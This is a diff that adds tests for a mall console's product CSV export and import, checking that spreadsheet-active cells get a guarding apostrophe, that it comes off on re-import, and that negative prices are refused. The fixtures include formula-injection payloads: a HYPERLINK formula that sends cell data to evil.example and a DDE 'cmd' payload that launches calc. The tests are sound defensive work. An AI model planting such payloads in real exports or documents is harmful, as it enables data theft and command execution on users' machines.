@@ -1,3 +1,4 @@
+import { parse } from 'csv-parse/sync'
 import { afterAll, beforeAll, describe, expect, it } from 'vitest'
 import { openStaffMall, type ConsoleClient } from '../../test/console-fixture.js'
 import type { TestMall } from '../../test/test-app.js'
@@ -81,6 +82,68 @@ describe('importing products as CSV', () => {
     expect(exported.body).toContain('CSV-5,1,1,"<b>Bold, ""quoted""</b>"')
     const again = await operator.call('POST', '/products/import', { csv: exported.body })
     expect(again.body.errors).toEqual([])
+  })
+
+  it('exports texts a spreadsheet would run with a leading apostrophe, which the import takes off again', async () => {
+    const names: [name: string, cell: string][] = [
+      ['=HYPERLINK("http://evil.example/?x="&A1,"click")', `'=HYPERLINK("http://evil.example/?x="&A1,"click")`],
+      ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
+      ['-2+3', "'-2+3"],
+      ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+      ["'=looks guarded", "''=looks guarded"],
+      ["''", "'''"],
+      ["'Tis the season", "'Tis the season"],
+      ['Plain = fine', 'Plain = fine'],
+    ]
+    const { db } = mall.open
+    await db
+      .insertInto('products')
+      .values(
+        names.map(([name], i) => ({
+          code: `CSV-F${i}`,
+          merchant_id: 1,
+          category_id: 1,
+          name_en: name,
+          name_hant: name,
+          name_hans: name,
+          desc_en: name,
+          price_cents: 1250,
+          arrival: 900 + i,
+        })),
+      )
+      .execute()
+    const exported = await mall.app.inject({
+      method: 'GET',
+      url: '/console/api/products.csv',
+      headers: { cookie: operator.cookie },
+    })
+    const cells = parse(exported.body, { columns: true, bom: true }) as Record<string, string>[]
+    for (const [i, [, cell]] of names.entries()) {
+      const exportedRow = cells.find((r) => r.code === `CSV-F${i}`)
+      expect([exportedRow?.name_en, exportedRow?.desc_en, exportedRow?.price]).toEqual([cell, cell, '12.50'])
+    }
+    const codes = names.map((_, i) => `CSV-F${i}`)
+    const stored = () =>
+      db
+        .selectFrom('products')
+        .select(['code', 'name_en', 'desc_en'])
+        .where('code', 'in', codes)
+        .orderBy('code')
+        .execute()
+    const before = await stored()
+    await db.updateTable('products').set({ name_en: 'overwritten', desc_en: '' }).where('code', 'in', codes).execute()
+    const again = await operator.call('POST', '/products/import', { csv: exported.body, write: true })
+    expect(again.body).toMatchObject({ errors: [], written: true })
+    expect(await stored()).toEqual(before)
+  })
+
+  it('refuses a negative number whether or not it comes guarded', async () => {
+    for (const price of ['-5.00', "'-5.00"]) {
+      const answer = await operator.call('POST', '/products/import', {
+        csv: [header, row('CSV-N', { price })].join('\n'),
+      })
+      expect(answer.body.errors).toEqual([{ line: 2, field: 'price', message: 'Give an amount such as 12.50.' }])
+    }
   })
 
   it('keeps a merchant’s staff member to their own merchant', async () => {
